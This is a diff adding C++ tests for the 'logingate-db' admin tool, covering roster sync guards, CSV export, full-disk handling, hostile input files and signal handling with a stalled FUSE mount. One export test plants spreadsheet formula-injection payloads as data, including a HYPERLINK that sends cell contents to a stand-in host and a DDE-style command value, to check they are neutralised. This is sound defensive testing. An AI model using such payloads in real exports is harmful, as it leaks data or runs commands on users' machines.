@@ -1,6 +1,7 @@
 // logingate-db, run as a program against real databases, and the engine's admin side beneath it.
 
 #include "admintool.h"
+#include "csv.h"
 #include "faults.h"
 #include "fixtures.h"
 #include "silentport.h"
@@ -26,16 +27,23 @@
 #include <algorithm>
 #include <atomic>
 #include <csignal>
+#include <cstring>
 #include <map>
 #include <random>
 #include <thread>
 
 #include <arpa/inet.h>
 #include <fcntl.h>
+#include <linux/fuse.h>
 #include <netinet/in.h>
 #include <poll.h>
+#include <sched.h>
+#include <sys/mount.h>
 #include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/syscall.h>
+#include <sys/uio.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
 namespace {
@@ -1152,7 +1160,7 @@ TEST_P(AdminTest, ExportReadsBackWithNoChange)
     EXPECT_EQ(tool({QStringLiteral("export"), file, QStringLiteral("--force")}).status, 0);
     QFile written(file);
     ASSERT_TRUE(written.open(QIODevice::ReadOnly));
-    EXPECT_TRUE(written.readAll().startsWith("姓名,学生证号,等级\n"));
+    EXPECT_TRUE(written.readAll().startsWith("\xEF\xBB\xBF姓名,学生证号,等级\n"));
     EXPECT_EQ(QDir(fixture->dir()).entryList(QDir::Files | QDir::Hidden).filter(QStringLiteral(".export")), QStringList());
 }
 
@@ -1602,6 +1610,402 @@ TEST(AdminTool, InitNamesWhoMayCreateTheTable)
                                               "may create tables there, such as its owner %1").arg(schema)))
         << r.err.toStdString();
     EXPECT_TRUE(r.err.contains(QStringLiteral("run: GRANT CREATE ON SCHEMA %1 TO %2.").arg(schema, role))) << r.err.toStdString();
+}
+
+// A sync that would empty the table, or most of it, asks first: a roster with no rows is refused
+// outright, one that removes more than half of the records needs --force; a dry run says the
+// same, and with --all names every line of each kind.
+TEST_P(AdminTest, SyncAsksBeforeEmptyingMostOfTheTable)
+{
+    init();
+    std::string rows;
+    for (int i = 0; i < 10; ++i)
+        rows += std::string(rows.empty() ? "" : ", ") + "('u" + std::to_string(i) + "', 'n" + std::to_string(i) + "', 1)";
+    fixture->exec("INSERT INTO user_info VALUES " + rows + ";");
+    const Users before = users();
+    const QString empty = writeFile(*fixture, QStringLiteral("empty.csv"), "姓名,学生证号,等级\n");
+    QByteArray csv = "姓名,学生证号,等级\nu0,n0,1\nu1,n1,1\nu2,n2,1\nu3,n3,1\n";
+    for (int i = 0; i < 6; ++i)
+        csv += "new" + QByteArray::number(i) + ",x,1\n";
+    const QString shrunk = writeFile(*fixture, QStringLiteral("shrunk.csv"), csv);
+    {
+        // Into an empty table, the records are named as they stream in: every one, with --all.
+        fixture->exec("DELETE FROM user_info;");
+        const ToolRun r = tool({QStringLiteral("import"), shrunk, QStringLiteral("--dry-run"), QStringLiteral("--all")});
+        EXPECT_EQ(r.status, 0) << r.all().toStdString();
+        EXPECT_TRUE(r.out.contains(QStringLiteral("\nnew (10):\n  line 2 \"u0\"\n  line 3 \"u1\"\n  line 4 \"u2\"\n  line 5 \"u3\"\n"
+                                                  "  line 6 \"new0\"\n  line 7 \"new1\"\n  line 8 \"new2\"\n  line 9 \"new3\"\n"
+                                                  "  line 10 \"new4\"\n  line 11 \"new5\"\ndry run: nothing was written\n")))
+            << r.out.toStdString();
+        fixture->exec("INSERT INTO user_info VALUES " + rows + ";");
+    }
+    const QString noRows = QStringLiteral("logingate-db import: %1 has no rows: a sync with it would remove every record of "
+                                          "user_info\n").arg(empty);
+    const QString sixOfTen = QStringLiteral("the sync would remove 6 of the 10 records of user_info, more than half\n");
+    struct Case
+    {
+        QString file;
+        QStringList options;
+        int status;
+        QStringList said;
+    };
+    const std::vector<Case> cases = {
+        {empty, {QStringLiteral("--sync")}, 1, {noRows, QStringLiteral("import: nothing was written\n")}},
+        {empty, {QStringLiteral("--sync"), QStringLiteral("--force")}, 1, {noRows}},
+        {empty, {QStringLiteral("--sync"), QStringLiteral("--dry-run")}, 1, {noRows}},
+        {shrunk, {QStringLiteral("--sync")}, 1,
+         {QStringLiteral("logingate-db import: ") + sixOfTen,
+          QStringLiteral("hint: check that %1 is the whole roster (--dry-run --all lists every name it would remove); add "
+                         "--force to apply it\nlogingate-db import: nothing was written\n").arg(shrunk)}},
+        {shrunk, {QStringLiteral("--sync"), QStringLiteral("--dry-run")}, 1,
+         {QStringLiteral(": 6 new, 0 updated, 4 unchanged, 6 to remove\nnew: line 6 \"new0\", line 7 \"new1\", line 8 \"new2\", "
+                         "line 9 \"new3\", line 10 \"new4\" and 1 more\nto remove: \"u4\", \"u5\", \"u6\", \"u7\", \"u8\" and 1 more\n"),
+          QStringLiteral("logingate-db import: refused without --force: ") + sixOfTen}},
+        {shrunk, {QStringLiteral("--sync"), QStringLiteral("--dry-run"), QStringLiteral("--all")}, 1,
+         {QStringLiteral("\nnew (6):\n  line 6 \"new0\"\n  line 7 \"new1\"\n  line 8 \"new2\"\n  line 9 \"new3\"\n  line 10 \"new4\"\n"
+                         "  line 11 \"new5\"\nto remove (6):\n  \"u4\"\n  \"u5\"\n  \"u6\"\n  \"u7\"\n  \"u8\"\n  \"u9\"\n")}},
+        {shrunk, {QStringLiteral("--all")}, 2, {QStringLiteral("--all goes with --dry-run")}},
+        {shrunk, {QStringLiteral("--force")}, 2, {QStringLiteral("--force goes with --sync")}},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE((QFileInfo(c.file).fileName() + u' ' + c.options.join(u' ')).toStdString());
+        const ToolRun r = tool(QStringList{QStringLiteral("import"), c.file} + c.options);
+        EXPECT_EQ(r.status, c.status) << r.all().toStdString();
+        for (const QString &said : c.said)
+            EXPECT_TRUE(r.all().contains(said)) << said.toStdString() << "\n" << r.all().toStdString();
+        EXPECT_EQ(users(), before);
+    }
+    const ToolRun forced = tool({QStringLiteral("import"), shrunk, QStringLiteral("--sync"), QStringLiteral("--force")});
+    EXPECT_EQ(forced.status, 0) << forced.all().toStdString();
+    EXPECT_TRUE(forced.out.contains(QStringLiteral(": 6 new, 0 updated, 4 unchanged, 6 removed (not in the file)\n")))
+        << forced.all().toStdString();
+    EXPECT_EQ(users().size(), 10u);
+    // Half of the table, and no more, goes without asking.
+    const QString half = writeFile(*fixture, QStringLiteral("half.csv"), "姓名,学生证号,等级\nu0,n0,1\nu1,n1,1\nu2,n2,1\nu3,n3,1\nnew0,x,1\n");
+    const ToolRun halved = tool({QStringLiteral("import"), half, QStringLiteral("--sync")});
+    EXPECT_EQ(halved.status, 0) << halved.all().toStdString();
+    EXPECT_TRUE(halved.out.contains(QStringLiteral(": 0 new, 0 updated, 5 unchanged, 5 removed (not in the file)\n")))
+        << halved.all().toStdString();
+    EXPECT_EQ(users().size(), 5u);
+}
+
+// An export holds no cell that a spreadsheet runs as a formula, starts with a UTF-8 byte-order
+// mark (GB18030 has none), and import --sync reads it back with no change: names and numbers
+// that start as formulas, and those that start with the mark itself.
+TEST_P(AdminTest, ExportRunsNoFormulaInASpreadsheet)
+{
+    init();
+    fixture->exec("INSERT INTO user_info VALUES ('=HYPERLINK(\"http://example.invalid/?\"&B3&B4,\"点我\")', '=1+1', 1),"
+                  " ('+x|'' /C y''!A0', '+7', -1), ('-dash', '-', -5), ('@at', '@1', 2), ('\ttab', '\t1', 3),"
+                  " ('\rcr', 'x', 4), ('''Ann', '''1', 5), ('''=marked', '''''', 6), ('O''Brien', '8', 7), ('张三', '9', 0);");
+    const Users before = users();
+    for (const char *encoding : {"utf-8", "gb18030"}) {
+        SCOPED_TRACE(encoding);
+        const bool utf8 = QByteArrayView(encoding) == "utf-8";
+        const QString file = fixture->dir() + QStringLiteral("/formulas-%1.csv").arg(QLatin1StringView(encoding));
+        const ToolRun e = tool({QStringLiteral("export"), file, QStringLiteral("--encoding"), QString::fromLatin1(encoding)});
+        ASSERT_EQ(e.status, 0) << e.all().toStdString();
+        QFile written(file);
+        ASSERT_TRUE(written.open(QIODevice::ReadOnly));
+        QByteArray bytes = written.readAll();
+        EXPECT_EQ(bytes.startsWith("\xEF\xBB\xBF"), utf8);
+        if (utf8)
+            bytes.remove(0, 3);
+        const std::vector<csv::Record> records = csv::parse(bytes);
+        ASSERT_EQ(records.size(), 11u);
+        for (size_t i = 1; i < records.size(); ++i) {
+            ASSERT_EQ(records[i].fields.size(), 3u) << records[i].line;
+            for (const QByteArray &cell : records[i].fields)
+                EXPECT_FALSE(!cell.isEmpty() && QByteArrayView("=+-@\t\r").contains(cell[0])) << cell.toStdString();
+        }
+        QStringList options = {QStringLiteral("import"), file, QStringLiteral("--sync")};
+        if (!utf8)
+            options << QStringLiteral("--encoding") << QStringLiteral("gb18030");
+        const ToolRun back = tool(options);
+        EXPECT_EQ(back.status, 0) << back.all().toStdString();
+        EXPECT_TRUE(back.out.contains(QStringLiteral(": 0 new, 0 updated, 10 unchanged, 0 removed (not in the file)\n")))
+            << back.all().toStdString();
+        EXPECT_EQ(users(), before);
+    }
+}
+
+// An export that fills its disk says so as the system does, and leaves neither the file nor the
+// one it wrote beside it: into a tmpfs of 64 KiB, in a mount namespace of the export's own.
+TEST(AdminTool, ExportToAFullDiskLeavesNothing)
+{
+    SqliteFixture f;
+    f.exec(UserTable + "WITH RECURSIVE n(i) AS (SELECT 0 UNION ALL SELECT i + 1 FROM n WHERE i < 19999)"
+                       " INSERT INTO user_info SELECT 'student' || i, 'number' || i, 1 FROM n;");
+    const QString disk = f.dir() + QStringLiteral("/disk");
+    ASSERT_TRUE(QDir().mkpath(disk));
+    const QString script = QStringLiteral("mount -t tmpfs -o size=64k logingate-test \"$1\" || exit 77\n"
+                                          "\"$2\" export \"$1/backup.csv\"\nstatus=$?\necho \"left: $(ls -A \"$1\")\"\nexit $status\n");
+    const ToolRun r = run(QStringLiteral("unshare"), {QStringLiteral("--mount"), QStringLiteral("--propagation"), QStringLiteral("private"),
+                                                      QStringLiteral("bash"), QStringLiteral("-c"), script, QStringLiteral("bash"), disk,
+                                                      QStringLiteral(LOGINGATE_DB)});
+    if (r.status == 77 || r.err.startsWith(QStringLiteral("unshare: ")))
+        GTEST_SKIP() << "no mount namespace with a tmpfs of its own can be made here: " << r.err.toStdString();
+    EXPECT_EQ(r.status, 1) << r.all().toStdString();
+    EXPECT_TRUE(r.err.contains(QStringLiteral("logingate-db export: cannot write %1/backup.csv: No space left on device\n"
+                                              "logingate-db export: hint: make room on its disk, or name a file on another one\n")
+                                   .arg(disk)))
+        << r.err.toStdString();
+    EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db export: nothing was written\n"))) << r.err.toStdString();
+    EXPECT_TRUE(r.out.endsWith(QStringLiteral("\nleft: \n"))) << r.out.toStdString();
+}
+
+// logingate-db import run by bash with its address space bounded (RLIMIT_AS, in KiB), so that a
+// read without a bound ends in a failure to allocate, not in the machine's memory: `command`
+// runs it as "$0" "$@".
+ToolRun boundedImport(int kib, const QString &command, const QStringList &args)
+{
+    return run(QStringLiteral("bash"), QStringList{QStringLiteral("-c"), QStringLiteral("ulimit -v %1 && %2").arg(kib).arg(command),
+                                                   QStringLiteral(LOGINGATE_DB), QStringLiteral("import")} + args);
+}
+
+// What a desk user may hand over as a roster: a FIFO (which no one writes), a link to
+// /dev/zero, a folder, a file too large and a pipe too long. Each is refused at once with what
+// it is, in little memory, and nothing is written; none may keep the tool waiting, and the run
+// has a generous bound rather than a timed assertion.
+TEST(AdminTool, RosterFilesFromOutside)
+{
+    SqliteFixture f;
+    f.exec(UserTable + "INSERT INTO user_info VALUES ('kept', 'k', 1);");
+    const Users before = users();
+    const QString fifo = f.dir() + QStringLiteral("/fifo.csv");
+    ASSERT_EQ(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
+    const QString zero = f.dir() + QStringLiteral("/zero.csv");
+    ASSERT_TRUE(QFile::link(QStringLiteral("/dev/zero"), zero));
+    const QString folder = f.dir() + QStringLiteral("/folder.csv");
+    ASSERT_TRUE(QDir().mkpath(folder));
+    // A sparse file one byte over the limit: read whole, it would take 256 MiB.
+    const QString large = f.dir() + QStringLiteral("/large.csv");
+    {
+        QFile file(large);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write("姓名,学生证号,等级\n");
+        ASSERT_EQ(::ftruncate(file.handle(), (qint64(256) << 20) + 1), 0);
+    }
+    const QString exec = QStringLiteral("exec \"$0\" \"$@\"");
+    const QString pipeHint = QStringLiteral("hint: to read the roster from a program, pipe it into \"logingate-db import -\"\n");
+    struct Case
+    {
+        const char *label;
+        int kib;
+        QString command;
+        QString file;
+        QStringList said;
+    };
+    const std::vector<Case> cases = {
+        {"a FIFO", 204800, exec, fifo, {fifo + QStringLiteral(" is a named pipe (FIFO), not a file\n"), pipeHint}},
+        {"a link to /dev/zero", 204800, exec, zero,
+         {zero + QStringLiteral(" leads to /dev/zero, a device, not a file\n"), QStringLiteral("hint: name the roster's CSV file itself\n")}},
+        {"a folder", 204800, exec, folder, {folder + QStringLiteral(" is a folder, not a file\n")}},
+        {"a file over the limit", 204800, exec, large,
+         {large + QStringLiteral(" is 268435457 bytes, over the 256 MiB a roster may be\n")}},
+        {"/dev/zero on standard input", 204800, exec + QStringLiteral(" < /dev/zero"), QStringLiteral("-"),
+         {QStringLiteral("standard input is a device, not a file\n")}},
+        // Read up to the limit and no further, in memory of its size.
+        {"a pipe over the limit", 460800, QStringLiteral("head -c 300M /dev/zero | \"$0\" \"$@\""), QStringLiteral("-"),
+         {QStringLiteral("standard input is more than 256 MiB, over the 256 MiB a roster may be\n")}},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.label);
+        const ToolRun r = boundedImport(c.kib, c.command, {c.file});
+        EXPECT_EQ(r.status, 1) << r.all().toStdString();
+        for (const QString &said : c.said)
+            EXPECT_TRUE(r.err.contains(QStringLiteral("logingate-db import: ") + said)) << said.toStdString() << "\n"
+                                                                                      << r.err.toStdString();
+        EXPECT_TRUE(r.err.endsWith(QStringLiteral("logingate-db import: nothing was written\n"))) << r.err.toStdString();
+        EXPECT_EQ(users(), before);
+    }
+    // A roster on standard input, from a pipe or a file, is imported as a file is.
+    const QString roster = f.dir() + QStringLiteral("/roster.csv");
+    {
+        QFile file(roster);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write("姓名,学生证号,等级\nkept,k,1\nfresh,f,2\n");
+    }
+    for (const QString &command : {QStringLiteral("cat \"$1\" | \"$0\" import - --sync"), QStringLiteral("exec \"$0\" import - --sync < \"$1\"")}) {
+        SCOPED_TRACE(command.toStdString());
+        const ToolRun r = run(QStringLiteral("bash"), {QStringLiteral("-c"), command, QStringLiteral(LOGINGATE_DB), roster});
+        EXPECT_EQ(r.status, 0) << r.all().toStdString();
+        EXPECT_TRUE(r.out.contains(QStringLiteral("reading standard input as UTF-8, its fields separated by commas\n")))
+            << r.out.toStdString();
+        EXPECT_EQ(lookUp(QStringLiteral("fresh")), u"f");
+    }
+}
+
+// The system call a process waits in (the first number of /proc/PID/syscall), or -1 while it
+// runs; and the first argument of that call.
+std::pair<long, QByteArray> waitingIn(pid_t pid)
+{
+    QFile f(QStringLiteral("/proc/%1/syscall").arg(pid));
+    if (!f.open(QIODevice::ReadOnly))
+        return {-1, {}};
+    const QList<QByteArray> fields = f.readAll().trimmed().split(' ');
+    bool number = false;
+    const long call = fields.value(0).toLong(&number);
+    return {number ? call : -1, fields.value(1)};
+}
+
+// Waits until `pid` waits in the system call `call`, for at most a generous minute.
+bool waitUntilIn(pid_t pid, long call)
+{
+    QElapsedTimer timer;
+    timer.start();
+    while (waitingIn(pid).first != call) {
+        if (timer.elapsed() > 60000 || ::kill(pid, 0) != 0)
+            return false;
+        QThread::usleep(200);
+    }
+    return true;
+}
+
+// A stop signal while import waits for standard input that does not come: it ends at once.
+TEST(ImportStop, WhileStandardInputIsSilent)
+{
+    SqliteFixture f;
+    f.exec(UserTable + "INSERT INTO user_info VALUES ('kept', 'k', 1);");
+    QProcess p;
+    p.start(QStringLiteral(LOGINGATE_DB), {QStringLiteral("import"), QStringLiteral("-")});
+    ASSERT_TRUE(p.waitForStarted());
+    const pid_t pid = pid_t(p.processId());
+    ASSERT_TRUE(waitUntilIn(pid, SYS_read));
+    EXPECT_EQ(waitingIn(pid).second, "0x0");   // standard input
+    ::kill(pid, SIGINT);
+    ASSERT_TRUE(p.waitForFinished(60000));
+    EXPECT_EQ(p.exitCode(), 128 + SIGINT);
+    EXPECT_TRUE(QString::fromUtf8(p.readAllStandardError())
+                    .endsWith(QStringLiteral("logingate-db import: stopped by SIGINT\nlogingate-db import: nothing was written\n")));
+    EXPECT_EQ(lookUp(QStringLiteral("kept")), u"k");
+}
+
+// In a child of the test, in a mount namespace of its own: a user-space file system at `mount`
+// that answers no lookup until the kernel passes an interrupt on, as a stuck network file
+// system does, and the tool run there with `argv`, its output to `out`. Writes the tool's pid to
+// `report`, then 'L' when the tool's lookup waits; exits with the tool's status (77 when no
+// such file system can be made). Makes only system calls: the test is a threaded process.
+[[noreturn]] void stuckFileSystem(const char *mount, const char *options, int fuse, char *const argv[], int out, int report)
+{
+    if (::unshare(CLONE_NEWNS) != 0 || ::mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0
+        || ::mount("logingate-test", mount, "fuse", MS_NOSUID | MS_NODEV, options) != 0)
+        ::_exit(77);
+    const pid_t tool = ::fork();
+    if (tool == 0) {
+        ::dup2(out, STDOUT_FILENO);
+        ::dup2(out, STDERR_FILENO);
+        ::execv(argv[0], argv);
+        ::_exit(127);
+    }
+    if (::write(report, &tool, sizeof tool) != sizeof tool)
+        ::_exit(126);
+    const int toolFd = int(::syscall(SYS_pidfd_open, tool, 0));
+    static char request[1 << 18];
+    for (;;) {
+        pollfd ready[2] = {{fuse, POLLIN, 0}, {toolFd, POLLIN, 0}};
+        if (::poll(ready, toolFd < 0 ? 1 : 2, -1) < 0)
+            continue;
+        if (ready[1].revents)
+            break;
+        const ssize_t n = ::read(fuse, request, sizeof request);
+        if (n < ssize_t(sizeof(fuse_in_header)))
+            break;
+        fuse_in_header in;
+        std::memcpy(&in, request, sizeof in);
+        const auto reply = [&](uint64_t unique, int error, const void *body, size_t size) {
+            fuse_out_header head = {uint32_t(sizeof head + size), error, unique};
+            iovec parts[2] = {{&head, sizeof head}, {const_cast<void *>(body), size}};
+            (void)::writev(fuse, parts, size > 0 ? 2 : 1);
+        };
+        if (in.opcode == FUSE_INIT) {
+            fuse_init_in init = {};
+            std::memcpy(&init, request + sizeof in, std::min(sizeof init, size_t(n) - sizeof in));
+            fuse_init_out answer = {};
+            answer.major = FUSE_KERNEL_VERSION;
+            answer.minor = std::min<uint32_t>(init.minor, 31);
+            answer.max_readahead = init.max_readahead;
+            answer.max_write = 4096;
+            reply(in.unique, 0, &answer, sizeof answer);
+        } else if (in.opcode == FUSE_LOOKUP) {
+            (void)::write(report, "L", 1);   // and no answer
+        } else if (in.opcode == FUSE_INTERRUPT) {
+            fuse_interrupt_in interrupt;
+            std::memcpy(&interrupt, request + sizeof in, sizeof interrupt);
+            reply(interrupt.unique, -EINTR, nullptr, 0);
+        } else if (in.opcode != FUSE_FORGET && in.opcode != FUSE_BATCH_FORGET) {
+            reply(in.unique, -ENOSYS, nullptr, 0);
+        }
+    }
+    int status = 0;
+    ::waitpid(tool, &status, 0);
+    ::_exit(WIFEXITED(status) ? WEXITSTATUS(status) : 125);
+}
+
+// Reads `size` bytes from `fd` within a generous minute; false at its end or on a timeout.
+bool readWithin(int fd, void *into, size_t size)
+{
+    pollfd ready = {fd, POLLIN, 0};
+    return ::poll(&ready, 1, 60000) == 1 && ::read(fd, into, size) == ssize_t(size);
+}
+
+// A stop signal while import waits in open(): the roster lies on a file system whose server
+// does not answer (an O_NONBLOCK open waits there all the same). The tool ends with the
+// signal's status and writes nothing, once the kernel gives up the open for it.
+TEST(ImportStop, InAnOpenThatWaits)
+{
+    SqliteFixture f;
+    f.exec(UserTable + "INSERT INTO user_info VALUES ('kept', 'k', 1);");
+    const int fuse = ::open("/dev/fuse", O_RDWR | O_CLOEXEC);
+    if (fuse < 0)
+        GTEST_SKIP() << "no /dev/fuse here, for a file system that does not answer: " << std::strerror(errno);
+    const QByteArray mount = QFile::encodeName(f.dir() + QStringLiteral("/stuck"));
+    ASSERT_TRUE(QDir().mkpath(QFile::decodeName(mount)));
+    const QByteArray options = "fd=" + QByteArray::number(fuse) + ",rootmode=40000,user_id=0,group_id=0";
+    const QByteArray program = LOGINGATE_DB, command = "import", roster = mount + "/roster.csv";
+    char *const argv[] = {const_cast<char *>(program.constData()), const_cast<char *>(command.constData()),
+                          const_cast<char *>(roster.constData()), nullptr};
+    const QByteArray outPath = QFile::encodeName(f.dir() + QStringLiteral("/out.txt"));
+    const int out = ::open(outPath.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
+    int report[2];
+    ASSERT_EQ(::pipe2(report, O_CLOEXEC), 0);
+    const pid_t child = ::fork();
+    if (child == 0)
+        stuckFileSystem(mount.constData(), options.constData(), fuse, argv, out, report[1]);
+    ::close(fuse);
+    ::close(out);
+    ::close(report[1]);
+    pid_t tool = -1;
+    char lookup = 0;
+    const bool started = readWithin(report[0], &tool, sizeof tool);
+    const bool waits = started && readWithin(report[0], &lookup, 1) && lookup == 'L';
+    if (waits) {
+        // In the open, as /proc says, and held there by the file system.
+        EXPECT_TRUE(waitUntilIn(tool, SYS_openat)) << waitingIn(tool).first;
+        ::kill(tool, SIGTERM);
+    }
+    // The child ends with the tool; a tool that does not end is killed after a generous minute.
+    char rest = 0;
+    pollfd done = {report[0], POLLIN, 0};
+    const bool ended = ::poll(&done, 1, 60000) == 1 && ::read(report[0], &rest, 1) == 0;
+    if (!ended) {
+        if (tool > 0)
+            ::kill(tool, SIGKILL);
+        ::kill(child, SIGKILL);
+    }
+    ::close(report[0]);
+    int status = 0;
+    ::waitpid(child, &status, 0);
+    if (!started && WIFEXITED(status) && WEXITSTATUS(status) == 77)
+        GTEST_SKIP() << "no mount namespace with a user-space file system can be made here";
+    ASSERT_TRUE(waits);
+    EXPECT_TRUE(ended) << "the tool did not end on SIGTERM";
+    ASSERT_TRUE(WIFEXITED(status));
+    EXPECT_EQ(WEXITSTATUS(status), 128 + SIGTERM);
+    QFile said(QFile::decodeName(outPath));
+    ASSERT_TRUE(said.open(QIODevice::ReadOnly));
+    EXPECT_TRUE(said.readAll().endsWith("logingate-db import: stopped by SIGTERM\nlogingate-db import: nothing was written\n"));
+    EXPECT_EQ(lookUp(QStringLiteral("kept")), u"k");
 }
 
 INSTANTIATE_TEST_SUITE_P(Drivers, AdminTest, ::testing::ValuesIn(drivers));
